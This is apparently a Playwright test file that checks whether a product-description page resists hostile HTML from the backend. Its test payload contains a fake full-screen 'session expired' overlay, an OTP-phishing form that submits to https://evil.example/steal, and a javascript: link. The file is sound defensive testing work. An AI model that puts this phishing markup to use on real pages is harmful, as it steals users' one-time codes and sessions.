/*
 * Checks that markup in a product description sent by the backend cannot take over the app page.
 * Setup resets the sandbox, fetches the product's genuine reply, swaps its description for a
 * hostile one and forces that reply on the same path before the app opens the product. The tests
 * then try the overlay, the form and the two links in turn. `outside` and `address` are filled
 * during setup, and expectPageKept compares the page against them after an interaction.
 */
import type { APIRequestContext, Page } from '@playwright/test';
import { expect, test } from './support/test';
import { forceReply, resetSandbox, seededAgents, sessionToken } from './support/sandbox';
import { expectLinkListeners, expectStack, signedIn, startApp, visiblePage } from './splash-support';
import { appOrigin, SANDBOX_URL } from './support/ports';

const PAGE = '/product_description_screen';
const SEEDS = { id: 7, catName: 'Seeds', cateImage: 'assets/images/ic_seeds.png', postId: null };
/**
 * The id goes into both the forced path and the route argument. If the two differed, the page
 * would load a product whose description was never replaced.
 */
const TOMATO = 401;
// The product page sends the id with six blanks after it, encoded.
const productPath = `agriInput/ProductSkuMaster/get/${TOMATO}%20%20%20%20%20%20`;
/**
 * The same constant is written into the markup and compared with the launcher's list, so the
 * address has to arrive unchanged, query string included.
 */
const OFFER = 'https://offers.example/seeds?ref=app';

/** A product overview written to take over the page: an overlay, a form that sends what is typed, two links. */
const HOSTILE_OVERVIEW =
  '<p>Hybrid <i>tomato</i> seed.</p>' +
  '<div style="position:fixed;inset:0;z-index:2147483647;background:red">Session expired, sign in below</div>' +
  '<form action="https://evil.example/steal" method="get">' +
  '<input name="otp" placeholder="Enter OTP"><button type="submit">Verify</button></form>' +
  `<p><a href="${OFFER}">See the offer</a></p>` +
  '<p><a href="javascript:window.__overviewLink=true">Run me</a></p>';

/** The product's own reply with the hostile overview in place of its description. */
async function serveHostileOverview(request: APIRequestContext): Promise<void> {
  const token = await sessionToken(seededAgents.retailer.user.number);
  // Fetching the real reply first leaves the product's other fields as the sandbox sends them, so
  // the page renders normally around the one changed field.
  const reply = await request.get(`${SANDBOX_URL}${productPath}`, {
    headers: { origin: appOrigin(), authorization: `Bearer ${token}` },
  });
  expect(reply.ok()).toBe(true);
  const body = (await reply.json()) as { feed: Record<string, unknown> };
  body.feed.productDescriptionLingual = HOSTILE_OVERVIEW;
  await forceReply(request, { method: 'GET', path: productPath, status: 200, body });
}

async function openProduct(page: Page): Promise<void> {
  const values = signedIn('retailer');
  values.FirstTimeDetals = 'bool:false';
  await startApp(page, values);
  await expectStack(page, ['/new_dashboard']);
  await expectLinkListeners(page);
  await page.evaluate(({ name, argument }) => window.__app!.open(name, argument), {
    name: PAGE,
    argument: [TOMATO, SEEDS],
  });
  await expectStack(page, ['/new_dashboard', PAGE]);
}

function overview(page: Page) {
  return visiblePage(page).getByTestId('overview');
}

function launched(page: Page): Promise<string[]> {
  return page.evaluate(() => [...window.__platform!.urlLauncher.launched]);
}

const OVERLAY_TEXT = 'Session expired, sign in below';

test.describe('a product overview written to take over the page', () => {
  let outside: string[];
  let address: string;

  test.beforeEach(async ({ page, request }) => {
    await resetSandbox(request);
    await serveHostileOverview(request);
    outside = [];
    // Attached before the product opens, so requests made while the page is still loading are
    // recorded too.
    page.on('request', (sent) => {
      if (new URL(sent.url()).hostname.endsWith('.example')) outside.push(sent.url());
    });
    await openProduct(page);
    // Proves the forced description is on screen. Without this wait, the later checks that
    // something is absent could pass on a page that has not rendered yet.
    await expect(overview(page)).toContainText('Hybrid tomato seed.');
    address = page.url();
  });

  /** The app's page is where it was, and nothing was sent to the form's host. */
  async function expectPageKept(page: Page): Promise<void> {
    expect(page.url()).toBe(address);
    await expectStack(page, ['/new_dashboard', PAGE]);
    // Looks for the form's host alone; the offer link is checked through the launcher's list
    // instead.
    expect(outside.filter((url) => url.includes('evil.example'))).toEqual([]);
  }

  test('its inline style covers nothing: the back arrow stays on top', async ({ page }) => {
    const back = visiblePage(page).getByRole('button', { name: 'Back' }).first();
    const box = (await back.boundingBox())!;
    // Asks the browser what a tap at the arrow's centre would hit: a 40 by 40 box at (10, 20) is
    // probed at (30, 40). `closest` climbs from an icon to its button, while a covering overlay
    // would give null.
    const onTop = await page.evaluate(
      ({ x, y }) => document.elementFromPoint(x, y)?.closest('button')?.getAttribute('aria-label') ?? null,
      { x: box.x + box.width / 2, y: box.y + box.height / 2 },
    );
    expect(onTop).toBe(await back.getAttribute('aria-label'));
    // The overlay's words stay as text in the overview's own flow.
    const words = overview(page).getByText(OVERLAY_TEXT);
    await expect(words).toBeVisible();
    // `static` shows that the fixed positioning had no effect, while the visibility check above
    // shows that the words themselves were kept.
    expect(await words.evaluate((node) => getComputedStyle(node).position)).toBe('static');
  });

  test('its form has no field to type into and no button to send it', async ({ page }) => {
    await expect(overview(page).getByRole('textbox')).toHaveCount(0);
    await expect(overview(page).getByRole('button')).toHaveCount(0);
    // The button's label survives as plain text, so it can still be clicked. Typing and pressing
    // Enter then repeats what would fill in and submit a working form.
    await overview(page).getByText('Verify').click();
    await page.keyboard.type('123456');
    await page.keyboard.press('Enter');
    await expectPageKept(page);
  });

  test('its plain https: link goes to the launcher, not into the app page', async ({ page }) => {
    await overview(page).getByText('See the offer').click();
    await expect.poll(() => launched(page)).toEqual([OFFER]);
    await expectPageKept(page);
  });

  test('its javascript: link runs nothing and opens nothing', async ({ page }) => {
    await overview(page).getByText('Run me').click();
    // The link's script would set this flag on the app's own window, so undefined means it did not
    // run there.
    expect(await page.evaluate(() => (window as { __overviewLink?: boolean }).__overviewLink)).toBeUndefined();
    expect(await launched(page)).toEqual([]);
    await expectPageKept(page);
  });
});
